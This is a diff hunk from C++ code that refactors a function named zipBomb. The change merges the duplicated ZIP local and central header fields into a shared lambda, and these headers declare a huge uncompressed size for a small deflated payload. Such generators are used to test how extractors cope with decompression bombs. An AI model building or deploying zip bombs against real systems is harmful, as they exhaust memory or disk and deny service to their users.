@@ -85,28 +85,28 @@ std::string zipBomb(const std::string& name, uint32_t size) {
     }
     crc = crc32_combine(crc, crc, (z_off_t)(1ull << bit));
   }
+  // From the method on, the local and the central header hold the same
+  // fields: deflated, no time, the CRC, both sizes, the name's length and
+  // no extra field.
+  auto shared = [&](std::string& h) {
+    put16(h, 8);
+    put32(h, 0);
+    put32(h, (uint32_t)whole);
+    put32(h, (uint32_t)w.out.size());
+    put32(h, size);
+    put16(h, (uint32_t)name.size());
+    put16(h, 0);
+  };
   std::string local = "PK\x03\x04";
   put16(local, 20);
   put16(local, 0);
-  put16(local, 8);
-  put32(local, 0);
-  put32(local, (uint32_t)whole);
-  put32(local, (uint32_t)w.out.size());
-  put32(local, size);
-  put16(local, (uint32_t)name.size());
-  put16(local, 0);
+  shared(local);
   local += name;
   std::string central = "PK\x01\x02";
   put16(central, 20);
   put16(central, 20);
   put16(central, 0);
-  put16(central, 8);
-  put32(central, 0);
-  put32(central, (uint32_t)whole);
-  put32(central, (uint32_t)w.out.size());
-  put32(central, size);
-  put16(central, (uint32_t)name.size());
-  put16(central, 0);
+  shared(central);
   put16(central, 0);
   put16(central, 0);
   put16(central, 0);
